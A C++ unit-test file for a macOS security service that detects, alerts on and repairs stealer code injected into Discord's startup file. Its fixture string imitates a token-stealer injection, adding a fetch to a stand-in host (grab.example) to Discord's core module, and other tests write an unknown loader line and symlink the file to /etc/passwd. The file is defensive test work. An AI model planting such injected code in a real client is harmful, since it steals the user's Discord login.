// The service's Discord startup-file watch on a temporary data root, with a
// person's home owned by an account of its own: the periodic check with its
// health line and alerts, the check after a catch, and whose files are
// looked at.
#include <sys/stat.h>
#include <sys/time.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "alerts/alerts.h"
#include "autopsy/record.h"
#include "baits/home_test.h"
#include "base/testutil.h"
#include "base/text.h"
#include "clientfix/clientfix.h"
#include "config/state.h"
#include "paths/paths.h"
#include "service/server.h"

namespace qvl::service {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;

const std::string kCode = "module.exports = require('./core.asar');\nfetch('https://grab.example/x');\n";

struct ClientWatch : baits::PersonHome {
  testutil::TempDir data;
  Override<decltype(paths::Root)> dataRoot{paths::Root, [this] { return data.Path(); }};
  std::unique_ptr<server> s;
  std::string dir, file;

  void SetUp() override {
    PersonHome::SetUp();
    if (IsSkipped()) return;
    std::filesystem::create_directories(paths::DataDir());
    s = std::make_unique<server>(false);
    s->notifyCommand = [](std::string_view) -> Result<bool> { return true; };
    config::Config c = config::Defaults();
    c.User = ann;
    s->mu.lock()->cfg = std::make_shared<const config::Config>(c);
    const std::string rel = "Library/Application Support/discord/0.0.300/modules/discord_desktop_core";
    std::string part;
    for (const auto& p : Split(rel, "/")) {
      part += (part.empty() ? "" : "/") + p;
      MakeFolders({part.c_str()});
    }
    dir = home + "/" + rel;
    file = dir + "/index.js";
  }
  void TearDown() override { s.reset(); }

  void Write(const std::string& text) {
    testutil::WriteText(file, text);
    chown(file.c_str(), kAnn, kAnnGroup);
  }
  std::vector<std::tuple<std::string, bool, std::string>> Health() {
    std::vector<std::tuple<std::string, bool, std::string>> lines;
    s->clientHealth([&](std::string_view name, bool ok, std::string_view text) {
      lines.emplace_back(std::string(name), ok, std::string(text));
    });
    return lines;
  }
  std::vector<alerts::Alert> Alerts() {
    auto l = alerts::List(0);
    EXPECT_TRUE(l);
    return l ? *l : std::vector<alerts::Alert>();
  }
};

TEST_F(ClientWatch, PeriodicCheck) {
  // No Discord for anyone: no line, no alert.
  EXPECT_THAT(Health(), IsEmpty());
  EXPECT_THAT(Alerts(), IsEmpty());

  Write(kCode);
  auto lines = Health();
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_EQ(lines[0], std::make_tuple(std::string("Discord"), false,
                                      std::string("a stealer had changed Discord to steal your login: see the alert")));
  EXPECT_EQ(testutil::ReadText(file), std::string(clientfix::kStock) + "\n");
  struct stat st {};
  ASSERT_EQ(stat(file.c_str(), &st), 0);
  EXPECT_EQ(st.st_uid, kAnn);
  auto list = Alerts();
  ASSERT_EQ(list.size(), 1u);
  const alerts::Alert& a = list[0];
  EXPECT_EQ(a.Tier, "critical");
  EXPECT_EQ(a.Kind, "read");
  EXPECT_EQ(a.Title, "Discord was changed to steal your Discord login");
  EXPECT_THAT(a.Summary, ::testing::EndsWith("a stealer has been on this Mac."));
  ASSERT_EQ(a.Baits.size(), 1u);
  EXPECT_EQ(a.Baits[0].ID, "client-code");
  EXPECT_EQ(a.Baits[0].Name, "Discord (the file it starts from)");
  EXPECT_EQ(a.Baits[0].Access, "inject");
  ASSERT_TRUE(a.Autopsy);
  auto found = autopsy::FromAlert(*a.Autopsy);
  ASSERT_TRUE(found);
  ASSERT_EQ(found->Clients.size(), 1u);
  EXPECT_TRUE(found->Clients[0].Restored);
  EXPECT_TRUE(found->Clients[0].Evidence.starts_with(paths::EvidenceDir() + "/discord-"));
  EXPECT_EQ(found->Answer, "read");
  EXPECT_FALSE(found->Finished.IsZero());

  // Put back: all is well, nothing new.
  lines = Health();
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_TRUE(std::get<1>(lines[0]));
  EXPECT_EQ(Alerts().size(), 1u);

  // A loader: one warning per content, the line not ok on every run.
  Write("require('/opt/x.js');\n" + std::string(clientfix::kStock));
  lines = Health();
  EXPECT_EQ(std::get<2>(lines[0]), "the file Discord starts from loads something QVL doesn't know: see the alert");
  lines = Health();
  EXPECT_FALSE(std::get<1>(lines[0]));
  list = Alerts();
  ASSERT_EQ(list.size(), 2u);
  auto loader = std::find_if(list.begin(), list.end(), [](const alerts::Alert& x) { return x.Tier == "warn"; });
  ASSERT_NE(loader, list.end());
  EXPECT_EQ(loader->Title, "Discord was changed to load something QVL doesn't know");
  EXPECT_EQ(loader->Baits[0].Access, "inject-load");
  EXPECT_FALSE(loader->Autopsy);

  // Turned into a link: no startup file to check at all.
  unlink(file.c_str());
  symlink("/etc/passwd", file.c_str());
  EXPECT_THAT(Health(), IsEmpty());  // a linked index.js is no startup file at all
  unlink(file.c_str());
  Write(std::string(clientfix::kStock));
  chown(file.c_str(), 0, 0);
  chmod(file.c_str(), 0600);
  // Given to root, it can't be read as its person: one failure may pass, two
  // in a row are reported once, the line stays not ok.
  lines = Health();
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_TRUE(std::get<1>(lines[0]));
  lines = Health();
  EXPECT_EQ(std::get<2>(lines[0]), "QVL can't check the file Discord starts from: see the alert");
  lines = Health();
  EXPECT_FALSE(std::get<1>(lines[0]));
  list = Alerts();
  ASSERT_EQ(list.size(), 3u);
  auto unread = std::find_if(list.begin(), list.end(), [](const alerts::Alert& x) { return x.Baits[0].Access == "inject-hide"; });
  ASSERT_NE(unread, list.end());
  EXPECT_EQ(unread->Title, "QVL can't check Discord for a stealer's code");
  EXPECT_EQ(unread->Tier, "warn");
  EXPECT_EQ(testutil::ReadText(file), std::string(clientfix::kStock));
}

TEST_F(ClientWatch, AfterACatch) {
  Write(kCode);
  const Time started = Now();
  auto fixes = s->clientsAfterCatch(*s->settings(), started, {4242});
  ASSERT_EQ(fixes.size(), 1u);
  EXPECT_TRUE(fixes[0].Restored);
  EXPECT_THAT(Alerts(), IsEmpty());

  // Code written long before the catch: an alert of its own.
  Write(kCode);
  const timeval old[2] = {{started.UnixSec() - 3600, 0}, {started.UnixSec() - 3600, 0}};
  utimes(file.c_str(), old);
  EXPECT_THAT(s->clientsAfterCatch(*s->settings(), started, {4242}), IsEmpty());
  auto list = Alerts();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].Tier, "critical");
}

TEST_F(ClientWatch, People) {
  // Two decoy owners sharing the person's home, one elsewhere, one without a
  // home: the home folders are checked once each.
  config::UserInfo bob = ann, cy, dee;
  bob.Name = "bob";
  cy.Profile = root / "Users/cy";
  cy.Name = "cy";
  dee.Name = "dee";
  ASSERT_TRUE(config::UpdateState([&](config::State& st) {
    st.BaitOwners = {{"a", bob}, {"b", cy}, {"c", dee}};
    return Ok();
  }));
  std::vector<std::string> names;
  for (const auto& p : clientPeople(*s->settings())) names.push_back(p.Profile);
  EXPECT_THAT(names, ElementsAre(home, root / "Users/cy"));
}

}  // namespace
}  // namespace qvl::service
